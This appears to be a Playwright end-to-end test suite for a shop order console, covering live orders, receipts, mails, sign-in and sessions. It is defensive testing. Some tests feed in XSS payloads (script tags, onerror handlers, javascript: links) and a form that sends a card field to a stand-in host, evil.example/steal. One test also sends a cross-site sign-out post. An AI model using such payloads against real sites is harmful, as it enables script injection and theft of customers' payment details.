/*
 * Runs the shop console end to end in real browser pages: orders arriving and being seen,
 * confirmed, declined or left late, receipts, mails, shop details, sign-in, reconnecting, layout
 * and backups. A test starts its own services, places orders through them as the app would, and
 * then compares what the pages show with the mails, logs or answers the services give. Several
 * tests run once on SQLite with one instance and once on PostgreSQL with two, where pages on
 * different instances must still agree. Page time is moved by the page clock, while waits for the
 * server use real time.
 */
import { type Browser, expect, type Page, type Route, test } from '@playwright/test';

import { expectNoSeriousFindings } from './support/axe';
import {
  closeAfterEachTest,
  type ConsoleServices,
  openConsolePage,
  signIn,
  STAFF,
  startConsoleServices,
  type StoreKind,
  tonesPlayed,
} from './support/consoleServices';
import { E2E_PORTS, e2eUrl } from './support/ports';
import { askShop, tempDataDir } from '../server/test/helpers';

// Each test starts services (and on PostgreSQL a cluster) of its own.
test.describe.configure({ timeout: 90_000 });

let services: ConsoleServices | undefined;
const contexts = closeAfterEachTest();

/**
 * Binds this file's contexts list, so a test names just the browser and the URL.
 */
const openConsole = (browser: Browser, url: string) => openConsolePage(browser, url, contexts);

/**
 * The last instance, which is also the first when there is one. Tests that open both this and
 * first() therefore cross instances on PostgreSQL alone.
 */
const newest = (services: ConsoleServices) =>
  services.instances[services.instances.length - 1]?.consoleUrl ?? '';
const first = (services: ConsoleServices) => services.instances[0]?.consoleUrl ?? '';

for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
  const instances = store === 'PostgreSQL' ? 2 : 1;

  test.describe(`the console on ${store}`, () => {
    test('shows a new order on every console without a reload, and rings until one marks it seen', async ({
      browser,
    }) => {
      // The info level matters to the end of the test, which looks for a request path in the log.
      services = await startConsoleServices({ store, instances, env: { LOG_LEVEL: 'info' } });
      // On PostgreSQL the order goes to one instance and the consoles are open on the other too.
      const counter = await openConsole(browser, newest(services));
      const office = await openConsole(browser, first(services));

      expect(await services.order(0)).toEqual({ ResultCode: 0 });
      // Both pages were open before the order and are not reloaded, so whatever they show now was
      // brought to them by the service.
      for (const page of [counter, office]) {
        await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible({
          timeout: 5_000,
        });
        await expect(page).toHaveTitle('(1) New orders · Shop console');
        await expect(page.getByText('New order 1', { exact: true })).toBeAttached();
        await expect(
          page.getByRole('listitem').filter({ hasText: "Customer's mail: sent at" }),
        ).toBeVisible();
        // One ring is two tones. Half a minute later the counter has rung once more, which makes
        // four.
        expect(await tonesPlayed(page)).toBe(2);
      }
      await counter.clock.fastForward(30_000);
      expect(await tonesPlayed(counter)).toBe(4);

      // Marked seen at the other console, by keyboard: the counter stops ringing too.
      await office.getByRole('button', { name: 'Mark order 1 seen' }).focus();
      await office.keyboard.press('Enter');
      await expect(counter.getByText(`Seen by ${STAFF} at`)).toBeVisible();
      await expect(counter.getByRole('heading', { name: 'Order 1', exact: true })).toBeVisible();
      await expect(counter).toHaveTitle('Orders · Shop console');
      // An alarm still running would ring within these 90 seconds, so a count that stays at four
      // shows it has stopped.
      await counter.clock.fastForward(90_000);
      expect(await tonesPlayed(counter)).toBe(4);

      // Either instance may have handled a request, so their outputs are read as one. Finding the
      // path of the seen request proves that requests are logged, which gives weight to the
      // customer's details being absent.
      const log = services.instances.map((instance) => instance.output()).join('\n');
      expect(log).toContain('/api/orders/1/seen');
      expect(log).not.toContain('ada@example.com');
      expect(log).not.toContain('Margherita');
    });

    test('shows the whole order as text: who, where, how, the dishes, the total, a repeat', async ({
      browser,
    }) => {
      services = await startConsoleServices({ store, instances });
      const page = await openConsole(browser, newest(services));
      // Rows in the shape of a receipt, with markup inside a dish's name and a stray space after a
      // price. The page has to read them back as plain names and prices.
      const receipt = [
        ['Fish <b>&</b> Chips', '7.50 '],
        ['Cola', '1.25'],
      ]
        .map(
          ([name, price]) =>
            `<tr><td><div style="float: left; color: black;">${name}</div>` +
            `<div style="float: right; color: green;">£${price}</div></td></tr>`,
        )
        .join('');
      // The name holds an image tag that would change the title if it were drawn as HTML, and the
      // postcode has a doubled space. The values come back below as text.
      const details = {
        FullName: '<img src=x onerror="document.title=1">Zoë',
        PhoneNumber: '077 0090 0123',
        Address: '1 High St',
        Town: 'Bedford',
        Postcode: 'MK40  1AA',
        OrderType: 'Delivery',
        PaymentType: 'Card',
      };
      expect(await services.order(0, `<table>${receipt}</table>`, details)).toEqual({
        ResultCode: 0,
      });
      const card = page.getByRole('article', { name: 'Order 1 New' });
      await expect(card).toBeVisible({ timeout: 5_000 });
      const facts = card.getByRole('region', { name: 'Details of order 1' });
      await expect(facts.getByText(details.FullName, { exact: true })).toBeVisible();
      // The link shows the number as the customer typed it, while its target has the spaces taken
      // out for dialling.
      await expect(facts.getByRole('link', { name: 'Call 077 0090 0123' })).toHaveAttribute(
        'href',
        'tel:07700900123',
      );
      await expect(facts.getByText('1 High St, Bedford, MK40  1AA')).toBeVisible();
      await expect(facts.getByText('Delivery · Card')).toBeVisible();
      await expect(facts.getByRole('list', { name: 'Dishes of order 1' })).toHaveText(
        /Fish & Chips £7\.50\s*Cola £1\.25/,
      );
      // The receipt sent has no total row; 7.50 and 1.25 must be read as numbers to give 8.75.
      await expect(facts.getByText('Total £8.75')).toBeVisible();
      // Seeing the tag as text is not enough: this also makes sure no image element was made from
      // it.
      expect(await page.locator('.order-details img').count()).toBe(0);

      // The same Done again: no second card, and the first says when.
      expect(await services.order(0, `<table>${receipt}</table>`, details)).toEqual({
        ResultCode: 0,
      });
      await expect(facts.getByText(/^sent again at \d\d:\d\d/)).toBeVisible({ timeout: 5_000 });
      // The repeat is told on the first card, so the count of cards stays at one and staff do not
      // cook the order twice.
      await expect(page.getByRole('article')).toHaveCount(1);
    });

    test('draws a hostile receipt in a sandbox where none of it runs or reaches out', async ({
      browser,
    }) => {
      services = await startConsoleServices({ store, instances });
      const page = await openConsole(browser, newest(services));
      const outside: string[] = [];
      // Listening starts before the order is placed, so a request caused by the receipt cannot
      // slip by. Requests from frames inside the page are reported here too. The cast is needed
      // because TypeScript forgets, inside a callback, that the variable was assigned.
      page.on('request', (request) => {
        if (!request.url().startsWith(newest(services as ConsoleServices)))
          outside.push(request.url());
      });
      // Each piece tries another way out: a script, an image that fails to load, a nested frame, a
      // script link and a form. Those that run would set the title to "owned", the others would
      // call an outside host.
      await services.order(
        0,
        `<p>Chips x1</p><script>top.document.title = 'owned'</script>
         <img src="https://evil.example/x.png" onerror="top.document.title = 'owned'">
         <iframe srcdoc="<script>top.document.title = 'owned'</script>"></iframe>
         <a href="javascript:top.document.title = 'owned'">More</a>
         <form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>`,
      );
      await page.getByRole('button', { name: 'Show the receipt of order 1' }).click();
      const frame = page.frameLocator('iframe[title="Receipt of order 1"]');
      await expect(frame.getByText('Chips x1')).toBeVisible({ timeout: 5_000 });
      expect(await page.locator('iframe[title="Receipt of order 1"]').getAttribute('sandbox')).toBe(
        '',
      );
      // The click may find nothing it can press, and that is as good an outcome as a link that
      // does nothing. The error is swallowed because the checks below decide.
      await frame
        .getByText('More')
        .click({ timeout: 2_000 })
        .catch(() => undefined);
      // That something does not happen cannot be awaited, so late effects get a fixed moment to
      // show themselves.
      await page.waitForTimeout(300);
      // The usual title with its count of one means no script in the receipt reached the top page.
      await expect(page).toHaveTitle('(1) New orders · Shop console');
      // These elements must be gone from the frame's document altogether, not merely kept from
      // working.
      expect(await frame.locator('script, form, iframe').count()).toBe(0);
      expect(outside).toEqual([]);
    });

    test('shows a refused mail with the server’s reason, and sends it again', async ({
      browser,
    }) => {
      services = await startConsoleServices({
        store,
        instances,
        // Refused for good the first time, taken the next.
        answerRecipient: (_address, offeredBefore) => (offeredBefore === 0 ? 550 : undefined),
      });
      const page = await openConsole(browser, newest(services));
      await services.order(0);
      const mail = page.getByRole('list', { name: 'Mails of order 1' });
      // The order is answered before its mail has been settled, so the refusal appears later and
      // gets a longer timeout. The server's own reply has to be in the text, for staff to know
      // why.
      await expect(mail).toContainText(
        /Customer's mail: refused by the mail server: .*550 No such mailbox/,
        {
          timeout: 10_000,
        },
      );
      await page.getByRole('button', { name: 'Send again' }).click();
      await expect(mail).toContainText("Customer's mail: sent at", { timeout: 10_000 });
      await services.smtp.waitForMails(1);
    });

    test('checks the shop’s details next to each field, and a saved change is in the next answer', async ({
      browser,
    }) => {
      services = await startConsoleServices({ store, instances });
      const page = await openConsole(browser, first(services));
      await page.getByRole('button', { name: 'Shop details' }).click();
      await expect(page.getByRole('button', { name: 'Shop details' })).toHaveAttribute(
        'aria-current',
        'page',
      );

      // 95 lies outside the range of -90 to 90, so the save must be refused.
      await page.getByLabel('Latitude').fill('95');
      await page.getByRole('button', { name: 'Save the details' }).click();
      await expect(page.getByLabel('Latitude')).toHaveAttribute('aria-invalid', 'true');
      // The message is read through the field's accessible description, which proves it is tied to
      // that field and not just printed nearby.
      await expect(page.getByLabel('Latitude')).toHaveAccessibleDescription(
        /Latitude takes decimal degrees from -90 to 90/,
      );
      await expectNoSeriousFindings(page, 'shop details with a fault');

      await page.getByLabel('Latitude').fill('52.2');
      await page
        .getByRole('group', { name: "Menu: in the app / the shop's web page" })
        .getByRole('radio', { name: "The shop's web page" })
        .check();
      await page.getByRole('button', { name: 'Save the details' }).click();
      // The two changes go in one save, and the message names both. The choice of menu is reported
      // as Status, the same field the answer to the app carries at the end of the test.
      await expect(page.getByRole('status').filter({ hasText: 'Saved' })).toContainText(
        'Latitude, Status',
      );
      // Each saved change is also listed with the account that made it, here and for the mail text
      // below.
      await expect(
        page
          .getByRole('listitem')
          .filter({ hasText: `${STAFF} set the menu to The shop's web page` }),
      ).toBeVisible();

      const confirmation = page.getByLabel('The confirmation mail');
      // {hour} is not a known place, so the text is refused on saving; otherwise the braces could
      // end up in a customer's mail. The next text uses {order}, {time} and {words}, which are
      // accepted.
      await confirmation.fill('Order {order} is ready at {hour}.');
      await page.getByRole('button', { name: 'Save the texts' }).click();
      await expect(confirmation).toHaveAccessibleDescription(
        /\{hour\} is not a place the text can name/,
      );
      await confirmation.fill('Order {order} is ready at {time}. {words}');
      await page.getByRole('button', { name: 'Save the texts' }).click();
      await expect(
        page.getByRole('status').filter({ hasText: 'the next answers use it' }),
      ).toBeVisible();
      await expect(
        page.getByRole('listitem').filter({ hasText: `${STAFF} set ConfirmationText to` }),
      ).toBeVisible();

      // The change was made on the first instance and is asked for on the last, so on PostgreSQL
      // it has to reach an instance that did not save it. Latitude comes back as a string, and
      // Status is false for the web page.
      const other = services.instances[services.instances.length - 1]?.shopInfoUrl ?? '';
      expect(await (await askShop(other, '{"id":1}')).json()).toMatchObject({
        Status: false,
        Latitude: '52.2',
      });
    });

    test('refuses wrong sign-ins alike, slows them, and ends sessions on every instance', async ({
      browser,
    }) => {
      services = await startConsoleServices({ store, instances });
      // Made by hand, since here signing in is itself under test. The context joins the shared
      // list so that it is closed like those the helper opens.
      const context = await browser.newContext();
      contexts.push(context);
      const page = await context.newPage();
      await page.goto(first(services));
      const refusals: string[] = [];
      // One address without an account, then a real account with two wrong passwords.
      for (const [email, password] of [
        ['bob@shop.example', 'correct horse battery'],
        [STAFF, 'wrong horse battery'],
        [STAFF, 'wrong horse again'],
      ] as const) {
        await signIn(page, email, password);
        refusals.push((await page.getByRole('alert').textContent()) ?? '');
      }
      // A set of one message means the three refusals were worded alike, so the page does not give
      // away which addresses have an account.
      expect(new Set(refusals)).toEqual(
        new Set(['That e-mail address and password do not match an account']),
      );
      // The right password this time, and still refused: after the failures above the delay
      // applies before a good password counts.
      await signIn(page);
      await expect(page.getByRole('alert')).toHaveText(
        /^Too many failed sign-ins: try again in 1 s$/,
      );
      // A real wait, a little over the one second announced, since the delay is kept by the server
      // and not by the page clock.
      await page.waitForTimeout(1_100);
      await signIn(page);
      await expect(page.getByRole('heading', { name: 'Today' })).toBeVisible();

      const [cookie] = (await context.cookies()).filter(({ name }) => name === 'console_session');
      // httpOnly keeps the cookie from scripts in the page, and Strict keeps the browser from
      // sending it along with requests that start on another site.
      expect(cookie).toMatchObject({ httpOnly: true, sameSite: 'Strict', secure: false });

      // Another site's page posts to the console: refused, and the session goes on.
      const elsewhere = await context.newPage();
      await elsewhere.goto(e2eUrl(E2E_PORTS.web));
      // Waiting begins before the form is submitted, or the response could arrive with nobody
      // listening.
      const refused = elsewhere.waitForResponse(`${first(services)}/api/sign-out`);
      // A form is used because a page may post one to another origin without that origin's
      // consent, which a script reading the response would need.
      await elsewhere.evaluate(
        (action) => {
          const form = document.createElement('form');
          form.method = 'POST';
          form.action = action;
          document.body.append(form);
          form.submit();
        },
        `${first(services)}/api/sign-out`,
      );
      expect((await refused).status()).toBe(403);

      // The same cookie is good on every instance, and ends on every instance.
      const other = await context.newPage();
      // A new page in the same context has the same cookies, so landing on Today without signing
      // in shows both that the refused post left the session alone and that this instance accepts
      // it.
      await other.goto(newest(services));
      await expect(other.getByRole('heading', { name: 'Today' })).toBeVisible();
      // Ended from the command line, outside any browser; the reload makes the page ask again and
      // find its session gone.
      await services.shop('staff', 'sign-out', STAFF);
      await other.reload();
      await expect(other.getByRole('button', { name: 'Sign in' })).toBeVisible();

      await signIn(other);
      await expect(other.getByRole('heading', { name: 'Today' })).toBeVisible();
      // Thirteen hours in milliseconds, 46,800,000. The sessions are made older in place of
      // waiting for them to expire.
      await services.ageSessions(13 * 60 * 60_000);
      // The first page shares its cookies with the other one, so it held the new session too and
      // must now fall back to signing in.
      await page.reload();
      await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
    });
  });
}

test.describe('the console after a lost connection', () => {
  test('says it is not live, and reads what it missed once back', async ({ browser }) => {
    services = await startConsoleServices({ store: 'SQLite' });
    const page = await openConsole(browser, first(services));
    await services.order(0);
    await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible();

    // Kept from coming back until the order below is taken: no event will ever tell of it.
    await page.route('**/api/events', (route) => route.abort());
    // The order of steps matters: the event stream is blocked first, so the page cannot reconnect
    // between the restart and the second order.
    await services.restart(0);
    await expect(page.getByRole('status').filter({ hasText: 'reconnecting…' })).toBeVisible();
    await services.order(0);
    await page.unroute('**/api/events');
    // Order 2 was taken while the page could hear nothing, so it can appear only if the page reads
    // the orders again on its return.
    await expect(page.getByRole('heading', { name: 'Order 2 New' })).toBeVisible();
    await expect(page.getByRole('status').filter({ hasText: 'Live' })).toBeVisible();
    // Both orders count: the first, still unseen from before the restart, and the one that was
    // missed.
    await expect(page).toHaveTitle('(2) New orders · Shop console');
  });
});

test.describe('the console for every user', () => {
  test('says how to make the first account', async ({ page }) => {
    services = await startConsoleServices({ store: 'SQLite', staff: false });
    // The plain page is enough, because without an account there is nobody to sign in as.
    await page.goto(first(services));
    await expect(page.getByRole('heading', { name: 'No staff account yet' })).toBeVisible();
    await expect(page.getByText('npm run shop -- staff add')).toBeVisible();
    await expectNoSeriousFindings(page, 'sign-in without accounts');
  });

  test('fits a tablet both ways, a desktop and a phone, and passes axe on every screen', async ({
    browser,
  }) => {
    services = await startConsoleServices({ store: 'SQLite' });
    // Placed before the page is opened, so all four come from its first reading of the orders.
    for (let count = 0; count < 4; count += 1) await services.order(0);
    const page = await openConsole(browser, first(services));
    // The orders come first; each receipt is a press away, in its own frame.
    await expect(page.getByRole('heading', { name: 'Order 4 New' })).toBeVisible();
    // No frame exists until a receipt is asked for, so four orders do not mean four documents
    // loaded at once.
    await expect(page.locator('iframe')).toHaveCount(0);
    const older = page.getByRole('button', { name: 'Show the receipt of order 1' });
    await expect(older).toHaveAttribute('aria-expanded', 'false');
    await expect(page.locator('iframe[title="Receipt of order 1"]')).toHaveCount(0);
    await older.click();
    await expect(page.getByRole('button', { name: 'Hide the receipt of order 1' })).toHaveAttribute(
      'aria-expanded',
      'true',
    );
    await expect(
      page.frameLocator('iframe[title="Receipt of order 1"]').getByText('Margherita'),
    ).toBeVisible();
    // One page is resized through all the sizes without a reload, so the layout has to adapt while
    // it is in use.
    for (const viewport of [
      { width: 1024, height: 768 },
      { width: 768, height: 1024 },
      { width: 1440, height: 900 },
      { width: 390, height: 844 },
    ]) {
      await page.setViewportSize(viewport);
      const at = `${viewport.width}×${viewport.height}`;
      // Overflow is how far the document is wider than the window: content 400 wide in a window of
      // 390 gives 10 and fails, zero or less passes. The message names the screen and size, as one
      // check serves them all.
      const check = async (screen: string) => {
        const overflow = await page.evaluate(
          () => document.documentElement.scrollWidth - window.innerWidth,
        );
        expect(overflow, `${screen} at ${at}`).toBeLessThanOrEqual(0);
        await expectNoSeriousFindings(page, `${screen} at ${at}`);
      };
      for (const screen of ['Orders', 'Shop details']) {
        await page.getByRole('button', { name: screen }).click();
        await check(screen);
      }
      // The search's results above the orders, one of them open.
      await page.getByRole('button', { name: 'Orders' }).click();
      // The loop above ends on the Shop details, so the page goes back to the orders before the
      // search box is used.
      const box = page.getByRole('searchbox', { name: /^Find orders/ });
      await box.fill('customer');
      await expect(page.getByText('4 orders found')).toBeVisible();
      await page.getByRole('button', { name: 'Show order 2' }).click();
      await check('the search');
      // Leaves the search before the next size, which goes through the same screens from the
      // start.
      await box.press('Escape');
    }
    await page.getByRole('button', { name: 'Sign out' }).click();
    await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
    await expectNoSeriousFindings(page, 'sign-in');
  });
});

for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
  const instances = store === 'PostgreSQL' ? 2 : 1;

  test.describe(`answering from the console on ${store}`, () => {
    test('two consoles confirming at once send one mail, threaded under the receipt', async ({
      browser,
    }) => {
      services = await startConsoleServices({ store, instances });
      const counter = await openConsole(browser, newest(services));
      const office = await openConsole(browser, first(services));
      await services.order(0);
      // The receipt mail is kept, because its message id is needed to check the threading of the
      // answer.
      const [receipt] = await services.smtp.waitForMails(1);
      for (const page of [counter, office])
        await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible({
          timeout: 5_000,
        });

      const quick = (page: Page) =>
        page
          .getByRole('group', { name: 'Confirm order 1: ready at' })
          .getByRole('button', { name: /in 30 min/ });
      // Pressed in the same moment: each confirmation is held on its way until both are, so
      // neither console has heard of the other's answer when it presses, however slow the machine
      // (the first answered takes the other's button away).
      const held: Route[] = [];
      // The handler stores the route and does nothing more, which leaves the request pending. The
      // void drops the number that push returns.
      for (const page of [counter, office])
        await page.route('**/api/orders/1/confirm', (route) => void held.push(route));
      // These promises are made before the press and awaited after the release, so neither
      // response can be missed.
      const answered = [counter, office].map((page) =>
        page.waitForResponse((response) => response.url().endsWith('/api/orders/1/confirm')),
      );
      // Each button's time as it was pressed: the clock may turn a minute between the two.
      const pressed = await Promise.all(
        [counter, office].map((page) =>
          quick(page).evaluate((button: HTMLElement) => {
            const time = (button.textContent ?? '').slice(0, 5);
            button.click();
            return time;
          }),
        ),
      );
      // Waits until both requests are held, then lets them go together, so the server has to
      // settle which one wins.
      await expect.poll(() => held.length, { timeout: 10_000 }).toBe(2);
      await Promise.all(held.map((route) => route.continue()));
      // The results keep the order counter, office, whichever was answered first; the next two
      // lines rely on that.
      const statuses = await Promise.all(
        answered.map(async (response) => (await response).status()),
      );
      const refusedAt = statuses[0] === 409 ? counter : office;
      // With statuses 409 and 200 the counter was refused, so the time that holds is the office's,
      // pressed[1]. The check below that there is one 200 and one 409 is what makes this choice
      // sound.
      const readyAt = pressed[statuses[0] === 200 ? 0 : 1];
      expect([...statuses].sort()).toEqual([200, 409]);

      // Both consoles must show the winner's time, the refused one included, even if it had
      // pressed a different minute.
      for (const page of [counter, office])
        await expect(page.getByText(new RegExp(`^Confirmed by ${STAFF} at`))).toContainText(
          `ready at ${readyAt}`,
        );
      await expect(refusedAt.getByRole('alert')).toHaveText(
        new RegExp(`^Already confirmed by ${STAFF} at \\d\\d:\\d\\d$`),
      );

      const mails = await services.smtp.waitForMails(2);
      // The second mail has arrived by now; this extra real time lets a wrongly sent third one
      // turn up before the answers are counted.
      await counter.waitForTimeout(1_500);
      const answers = services.smtp.mails.filter(
        (mail) => mail.subject === 'Your order 1: confirmed',
      );
      expect(answers).toHaveLength(1);
      // In-Reply-To naming the receipt's Message-ID is what lets a mail program show the two as
      // one conversation.
      expect(mails[1]?.header('in-reply-to')).toBe(receipt?.header('message-id'));
      expect(mails[1]?.text).toContain(`it will be ready at ${readyAt}`);
      await expect(counter.getByRole('list', { name: 'Mails of order 1' })).toContainText(
        'Answer to the customer: sent at',
      );
    });

    test('a declined order’s mail holds the reason; one refused for good shows failed', async ({
      browser,
    }) => {
      // Counted per address: offer 0, the receipt, is taken, offer 1 gets the 550, and offer 2,
      // made by Send again, goes through.
      services = await startConsoleServices({
        store,
        instances,
        // The receipt is taken; the answer, the second mail to the address, is refused for good.
        answerRecipient: (_address, offeredBefore) => (offeredBefore === 1 ? 550 : undefined),
      });
      const page = await openConsole(browser, newest(services));
      await services.order(0);
      const more = page.getByRole('button', { name: 'Another time, or decline' });
      await expect(more).toHaveAttribute('aria-expanded', 'false');
      await more.click();
      await page.getByLabel('Reason').selectOption('An item is not available today');
      await page.getByLabel('Your own words (optional)').fill('<b>No dough</b> left, sorry');
      await page.getByRole('button', { name: 'Decline order 1' }).click();
      // The chosen reason and the staff's own words are joined by a colon, and the tags typed show
      // as text.
      await expect(page.getByText(`Declined by ${STAFF} at`)).toContainText(
        'An item is not available today: <b>No dough</b> left, sorry',
      );
      await expect(page.getByRole('list', { name: 'Mails of order 1' })).toContainText(
        /Answer to the customer: refused by the mail server: .*550/,
        { timeout: 10_000 },
      );
      await page.getByRole('button', { name: 'Send again' }).click();
      // The receipt comes first and is skipped; the second mail is the answer that was sent again.
      const [, answer] = await services.smtp.waitForMails(2);
      expect(answer?.subject).toBe('Your order 1: could not be taken');
      expect(answer?.text).toContain('An item is not available today.');
      // In the HTML part the typed tags are escaped, so a mail program shows them as letters and
      // does not make the words bold.
      expect(answer?.html).toContain('&lt;b&gt;No dough&lt;/b&gt;');
    });

    test('an order left unanswered is marked late and rings again', async ({ browser }) => {
      services = await startConsoleServices({
        store,
        instances,
        env: { ORDER_LATE_AFTER_MS: '2000' },
      });
      const page = await openConsole(browser, newest(services));
      await services.order(0);
      await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible({
        timeout: 5_000,
      });
      // Seen is not answered: this silences the bell for the new order, so tones counted after it
      // come from the order being late.
      await page.getByRole('button', { name: 'Mark order 1 seen' }).click();
      const before = await tonesPlayed(page);
      // Six seconds go well past the two set above as the limit for an unanswered order.
      await page.clock.fastForward(6_000);
      await expect(page.getByRole('heading', { name: 'Order 1 Late' })).toBeVisible();
      expect(await tonesPlayed(page)).toBeGreaterThan(before);

      await page
        .getByRole('group', { name: 'Confirm order 1: ready at' })
        .getByRole('button', { name: /in 15 min/ })
        .click();
      // The exact name leaves no room for New or Late, so the answer has cleared both marks.
      await expect(page.getByRole('heading', { name: 'Order 1', exact: true })).toBeVisible();
      const answered = await tonesPlayed(page);
      // A full minute without another tone shows that answering ends the late alarm for good.
      await page.clock.fastForward(60_000);
      expect(await tonesPlayed(page)).toBe(answered);
    });
  });
}

test.describe('the console’s backups', () => {
  test('shows when the last good scheduled backup was taken in the Shop details', async ({
    browser,
  }) => {
    // Made before the try, so the finally block has a directory to remove even when starting the
    // services fails.
    const backups = tempDataDir('console-backups');
    try {
      services = await startConsoleServices({
        store: 'SQLite',
        env: { BACKUP_DIR: backups.dir },
      });
      const page = await openConsole(browser, first(services));
      await page.getByRole('button', { name: 'Shop details' }).click();
      const section = page.getByRole('region', { name: 'Backups' });
      // Something other than a space must follow the label, so the label alone would not pass.
      await expect(section).toContainText(/Last good backup: \S/);
      await expect(section.getByRole('alert')).toHaveCount(0);
      // The time element carries its moment in ISO form for programs, whatever wording the page
      // shows to people.
      await expect(section.locator('time')).toHaveAttribute('datetime', /^\d{4}-\d\d-\d\dT/);
      await expectNoSeriousFindings(page, 'shop details with backups');
    } finally {
      backups.remove();
    }
  });
});
